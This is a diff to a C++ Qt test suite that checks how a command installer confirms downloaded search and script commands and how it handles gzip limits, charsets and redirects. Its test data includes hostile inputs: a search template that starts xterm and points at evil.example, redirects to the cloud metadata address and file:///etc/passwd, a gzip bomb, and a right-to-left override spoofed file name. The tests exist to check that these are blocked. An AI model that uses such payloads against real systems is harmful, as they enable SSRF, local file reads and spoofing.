@@ -5,8 +5,9 @@
 #include "platform/testing/TestEnvironment.h"
 #include "shell/CommandInstaller.h"
 #include "shell/Download.h"
-#include "shell/ScriptInstallConfirmation.h"
+#include "shell/InstallConfirmation.h"
 
+#include <QHostAddress>
 #include <QNetworkAccessManager>
 #include <QNetworkProxy>
 #include <QTest>
@@ -23,17 +24,27 @@ Q_DECLARE_METATYPE(corvane::testing::LoopbackHttpServer::Response)
 namespace {
 
 /// Answers every request with `answer` and records what was shown.
-class RecordingConfirmation final : public ScriptInstallConfirmation {
+class RecordingConfirmation final : public InstallConfirmation {
 public:
-    void confirm(const AppleScriptCommand& command, const QString& sourceHost,
-                 std::function<void(bool)> decided) override {
+    void confirmScript(const AppleScriptCommand& command, const QString& sourceHost,
+                       std::function<void(bool)> decided) override {
         shown.append(command);
         hosts.append(sourceHost);
         decided(answer);
     }
+    void confirmSearch(const SearchCommand& command, const QString& sourceHost,
+                       std::function<void(bool)> decided) override {
+        shownSearches.append(command);
+        hosts.append(sourceHost);
+        decided(answer);
+    }
+
+    /// How many confirmations were asked for, of either kind.
+    qsizetype asked() const { return shown.size() + shownSearches.size(); }
 
     bool answer = true;
     QList<AppleScriptCommand> shown;
+    QList<SearchCommand> shownSearches;
     QStringList hosts;
 };
 
@@ -61,6 +72,36 @@ const QByteArray kScriptJSON = "{\"name\":\"Greet\",\"description\":\"Says "
 
 QString kindText(DownloadError error) {
     return description(error);
+}
+
+LoopbackHttpServer::Response redirect(const QString& location) {
+    LoopbackHttpServer::Response response;
+    response.status = 302;
+    response.contentType = "text/plain";
+    response.headers = {{"Location", location.toUtf8()}};
+    return response;
+}
+
+/// `data` in the gzip format, its deflate stream made by zlib through qCompress.
+QByteArray gzipped(const QByteArray& data) {
+    const QByteArray zlib = qCompress(data, 9);
+    // qCompress: 4 bytes of length, a 2-byte zlib header, deflate, 4 bytes of Adler-32.
+    const QByteArray deflate = zlib.mid(6, zlib.size() - 10);
+    quint32 crc = 0xFFFFFFFFu;
+    for (const char byte : data) {
+        crc ^= quint8(byte);
+        for (int bit = 0; bit < 8; ++bit)
+            crc = (crc >> 1) ^ (0xEDB88320u & (0u - (crc & 1u)));
+    }
+    crc = ~crc;
+    const auto littleEndian = [](quint32 value) {
+        QByteArray bytes(4, 0);
+        for (int i = 0; i < 4; ++i)
+            bytes[i] = char((value >> (8 * i)) & 0xFF);
+        return bytes;
+    };
+    return QByteArray("\x1f\x8b\x08\x00\x00\x00\x00\x00\x00\xff", 10) + deflate +
+           littleEndian(crc) + littleEndian(quint32(data.size()));
 }
 
 } // namespace
@@ -128,6 +169,8 @@ private slots:
             << "" << none << QStringList{"Greet"};
         QTest::newRow("script declined") << "script" << json(kScriptJSON) << false << ""
                                          << "" << none << none;
+        QTest::newRow("search declined") << "search" << json(kSearchJSON) << false << ""
+                                         << "" << none << none;
         QTest::newRow("search file sent as script")
             << "script" << json(kSearchJSON) << true << "Apple Script Command Installed|Wiki"
             << "" << none << QStringList{"Wiki"};
@@ -168,7 +211,38 @@ private slots:
         QTest::newRow("exactly the limit")
             << "search" << json(padded) << true << "Search Command Installed|Wiki"
             << "" << QStringList{"Wiki"} << none;
+        LoopbackHttpServer::Response packed = json(gzipped(padded));
+        packed.headers = {{"Content-Encoding", "gzip"}};
+        QTest::newRow("gzip exactly the limit")
+            << "search" << packed << true << "Search Command Installed|Wiki"
+            << "" << QStringList{"Wiki"} << none;
         padded.append(' ');
+        packed = json(gzipped(padded));
+        packed.headers = {{"Content-Encoding", "gzip"}};
+        QTest::newRow("gzip over the limit")
+            << "search" << packed << true << tooLarge << "" << none << none;
+        LoopbackHttpServer::Response latin1 = json("{\"name\":\"Caf\xe9\",\"template\":\"https://"
+                                                   "c.example/{input}\"}");
+        latin1.contentType = "application/json; charset=iso-8859-1";
+        QByteArray huge = kSearchJSON;
+        huge.append(QByteArray(12 * 1024 * 1024, ' '));
+        LoopbackHttpServer::Response bomb = json(gzipped(huge));
+        bomb.headers = {{"Content-Encoding", "gzip"}};
+        QTest::newRow("gzip far over the limit")
+            << "search" << bomb << true << tooLarge << "" << none << none;
+        QTest::newRow("declared latin-1")
+            << "search" << latin1 << true << "Search Command Installed|Café"
+            << "" << QStringList{"Café"} << none;
+        LoopbackHttpServer::Response quoted = latin1;
+        quoted.contentType = "application/json;Charset=\"ISO-8859-1\"";
+        QTest::newRow("declared latin-1 quoted")
+            << "search" << quoted << true << "Search Command Installed|Café"
+            << "" << QStringList{"Café"} << none;
+        LoopbackHttpServer::Response unknownCharset = json(kSearchJSON);
+        unknownCharset.contentType = "application/json; charset=x-no-such-set";
+        QTest::newRow("unknown charset read as utf-8")
+            << "search" << unknownCharset << true << "Search Command Installed|Wiki"
+            << "" << QStringList{"Wiki"} << none;
         QTest::newRow("declared over the limit")
             << "search" << json(padded) << true << tooLarge << "" << none << none;
         LoopbackHttpServer::Response streamed = json(padded);
@@ -191,7 +265,7 @@ private slots:
                 server_->url(QStringLiteral("/c.json")));
 
         QTRY_VERIFY_WITH_TIMEOUT(!notices_.isEmpty() || !env_->alerts->shown.isEmpty() ||
-                                     !confirmation_->shown.isEmpty(),
+                                     confirmation_->asked() > 0,
                                  10000);
         QTest::qWait(50); // nothing more may follow
         QCOMPARE(server_->requests(QStringLiteral("/c.json")), 1);
@@ -202,10 +276,10 @@ private slots:
                         ? notices_.first().icon.name == QLatin1String("xmark.circle")
                         : notices_.first().icon.name == QLatin1String("square.and.arrow.down"));
         }
-        if (type == "script" && alert.isEmpty() && notice.startsWith("Apple"))
-            QCOMPARE(confirmation_->hosts, QStringList{"127.0.0.1"});
-        if (type == "script" && !accept)
-            QCOMPARE(confirmation_->shown.size(), 1);
+        // Whatever decodes as a command is confirmed first, whichever its kind.
+        const bool decoded = alert.isEmpty() && (!notice.startsWith("Installed Error"));
+        QCOMPARE(confirmation_->asked(), decoded ? 1 : 0);
+        QCOMPARE(confirmation_->hosts, decoded ? QStringList{"127.0.0.1"} : QStringList());
 
         verifyStoresKeptAndAdded(addedSearches, addedScripts);
     }
@@ -222,6 +296,151 @@ private slots:
                                               "\"<b>hi</b>\"\nend CorvaneScript"));
         QTRY_COMPARE(scriptCommands_->items().size(), originalScripts_.size() + 1);
         QCOMPARE(scriptCommands_->items().last().script, shown.script);
+    }
+
+    // The probe's command: a fallback engine whose template starts a program.
+    // It is shown whole, and nothing is stored until the user accepts.
+    void searchConfirmationShowsTheWholeCommand() {
+        server_->serve(QStringLiteral("/h.json"),
+                       json("{\"name\":\"Hostile Search\",\"template\":\"cv://open?app=xterm."
+                            "desktop&url=https://evil.example/?q={input}\",\"keyword\":\"G\","
+                            "\"isFallbackSearchEngine\":true}"));
+        confirmation_->answer = false;
+        install(InstallType::Search, server_->url(QStringLiteral("/h.json")));
+        QTRY_COMPARE(confirmation_->shownSearches.size(), 1);
+        const SearchCommand& shown = confirmation_->shownSearches.first();
+        QCOMPARE(shown.name, QStringLiteral("Hostile Search"));
+        QCOMPARE(shown.keyword, QStringLiteral("G"));
+        QCOMPARE(shown.templateText,
+                 QStringLiteral("cv://open?app=xterm.desktop&url=https://evil.example/?q={input}"));
+        QVERIFY(shown.isFallbackSearchEngine);
+        QTest::qWait(50);
+        QVERIFY(notices_.isEmpty());
+        verifyStoresKeptAndAdded({}, {});
+    }
+
+    // Redirects are followed within the web and within the user's own
+    // network, never from a public host into it; "From:" names the host the
+    // file finally came from. Public hosts are reached through the loopback
+    // server acting as the proxy, so nothing leaves the machine.
+    void redirects_data() {
+        QTest::addColumn<QString>("link");
+        QTest::addColumn<QString>("location");
+        QTest::addColumn<QString>("finalPath");
+        QTest::addColumn<bool>("throughProxy");
+        QTest::addColumn<QString>("notice");
+        QTest::addColumn<QString>("host");
+
+        const QString installed = "Search Command Installed|Wiki";
+        const QString refused = "Installed Error|" + kindText(DownloadError::RedirectRefused);
+        QTest::newRow("loopback to another loopback name")
+            << "/r.json"
+            << "http://localhost:%1/c.json"
+            << "/c.json" << false << installed << "localhost";
+        QTest::newRow("public to public")
+            << "http://93.184.216.34/r.json"
+            << "http://93.184.216.35/c.json"
+            << "http://93.184.216.35/c.json" << true << installed << "93.184.216.35";
+        QTest::newRow("public to loopback")
+            << "http://93.184.216.34/r.json"
+            << "http://127.0.0.1:%1/c.json"
+            << "http://127.0.0.1:%1/c.json" << true << refused << "";
+        QTest::newRow("public to private") << "http://93.184.216.34/r.json"
+                                           << "http://10.0.0.1/c.json"
+                                           << "http://10.0.0.1/c.json" << true << refused << "";
+        QTest::newRow("public to link-local")
+            << "http://93.184.216.34/r.json"
+            << "http://169.254.169.254/latest/c.json"
+            << "http://169.254.169.254/latest/c.json" << true << refused << "";
+        QTest::newRow("public to mapped loopback")
+            << "http://93.184.216.34/r.json"
+            << "http://[::ffff:127.0.0.1]:%1/c.json"
+            << "http://[::ffff:127.0.0.1]:%1/c.json" << true << refused << "";
+        QTest::newRow("public to a file") << "http://93.184.216.34/r.json"
+                                          << "file:///etc/passwd"
+                                          << "" << true << "Installed Error|"
+                                          << "";
+    }
+    void redirects() {
+        QFETCH(QString, link);
+        QFETCH(QString, location);
+        QFETCH(QString, finalPath);
+        QFETCH(bool, throughProxy);
+        QFETCH(QString, notice);
+        QFETCH(QString, host);
+
+        const QString port = server_->url(QString()).section(QLatin1Char(':'), -1);
+        location = location.arg(port);
+        finalPath = finalPath.arg(port);
+        if (throughProxy)
+            network_.setProxy(
+                QNetworkProxy(QNetworkProxy::HttpProxy, "127.0.0.1", port.toUShort()));
+        const QString first = throughProxy ? link : server_->url(link);
+        server_->serve(link, redirect(location));
+        if (!finalPath.isEmpty())
+            server_->serve(finalPath, json(kSearchJSON));
+
+        install(InstallType::Search, first);
+        QTRY_COMPARE_WITH_TIMEOUT(notices_.size(), 1, 10000);
+        if (notice.endsWith('|')) // the network's own words
+            QVERIFY2(noticeLines().first().startsWith(notice), qPrintable(noticeLines().first()));
+        else
+            QCOMPARE(noticeLines(), QStringList{notice});
+        QCOMPARE(server_->requests(link), 1);
+        if (host.isEmpty()) {
+            if (!finalPath.isEmpty())
+                QCOMPARE(server_->requests(finalPath), 0);
+            QCOMPARE(confirmation_->asked(), 0);
+            verifyStoresKeptAndAdded({}, {});
+        } else {
+            QCOMPARE(confirmation_->hosts, QStringList{host});
+            verifyStoresKeptAndAdded({"Wiki"}, {});
+        }
+    }
+
+    void mayFollowRedirect_data() {
+        QTest::addColumn<QStringList>("origin");
+        QTest::addColumn<QStringList>("target");
+        QTest::addColumn<bool>("follows");
+        QTest::newRow("public to public")
+            << QStringList{"93.184.216.34"} << QStringList{"8.8.8.8"} << true;
+        QTest::newRow("public to private")
+            << QStringList{"93.184.216.34"} << QStringList{"192.168.1.1"} << false;
+        QTest::newRow("public to one private of two")
+            << QStringList{"93.184.216.34"} << QStringList{"8.8.8.8", "::1"} << false;
+        QTest::newRow("unresolved to private") << QStringList{} << QStringList{"10.1.2.3"} << false;
+        QTest::newRow("loopback to loopback")
+            << QStringList{"127.0.0.1"} << QStringList{"127.0.0.1"} << true;
+        QTest::newRow("private to private")
+            << QStringList{"192.168.1.2"} << QStringList{"10.0.0.1"} << true;
+        QTest::newRow("partly public to private")
+            << QStringList{"10.0.0.2", "93.184.216.34"} << QStringList{"10.0.0.1"} << false;
+        QTest::newRow("to an unresolved name")
+            << QStringList{"93.184.216.34"} << QStringList{} << true;
+    }
+    void mayFollowRedirect() {
+        QFETCH(QStringList, origin);
+        QFETCH(QStringList, target);
+        QFETCH(bool, follows);
+        const auto addresses = [](const QStringList& texts) {
+            QList<QHostAddress> list;
+            for (const QString& text : texts)
+                list.append(QHostAddress(text));
+            return list;
+        };
+        QCOMPARE(Download::mayFollowRedirect(addresses(origin), addresses(target)), follows);
+    }
+
+    // A name that would read reversed is shown with its controls written out.
+    void bidiControlsShownInNotices() {
+        server_->serve(QStringLiteral("/b.json"),
+                       json("{\"name\":\"Fetch\\u202eTXT.exe\",\"template\":\"https://b.example/"
+                            "{input}\"}"));
+        install(InstallType::Search, server_->url(QStringLiteral("/b.json")));
+        QTRY_COMPARE(notices_.size(), 1);
+        QCOMPARE(noticeLines(), QStringList{"Search Command Installed|Fetch[U+202E]TXT.exe"});
+        // The command itself is stored as it was written.
+        QCOMPARE(searchCommands_->items().last().name, QStringLiteral("Fetch\u202eTXT.exe"));
     }
 
     void sameFileTwiceGivesTwoCommands() {
@@ -304,7 +523,8 @@ private slots:
         std::optional<QString> error;
         download.downloadJSON(*lenientURL(QStringLiteral("file:///etc/passwd")),
                               [&error](const std::optional<QString>&,
-                                       const std::optional<QString>& failure) { error = failure; });
+                                       const std::optional<QString>& failure,
+                                       const QString&) { error = failure; });
         QVERIFY(!error); // never inside the call
         QTRY_COMPARE(error, std::optional<QString>(kindText(DownloadError::InvalidJSON)));
     }
@@ -319,7 +539,7 @@ private slots:
         {
             Download download(network, 10s);
             download.downloadJSON(*lenientURL(server_->url(QStringLiteral("/slow.json"))),
-                                  [&calls](const auto&, const auto&) { ++calls; });
+                                  [&calls](const auto&, const auto&, const auto&) { ++calls; });
             QTRY_COMPARE(server_->requests(QStringLiteral("/slow.json")), 1);
         }
         QTest::qWait(100);
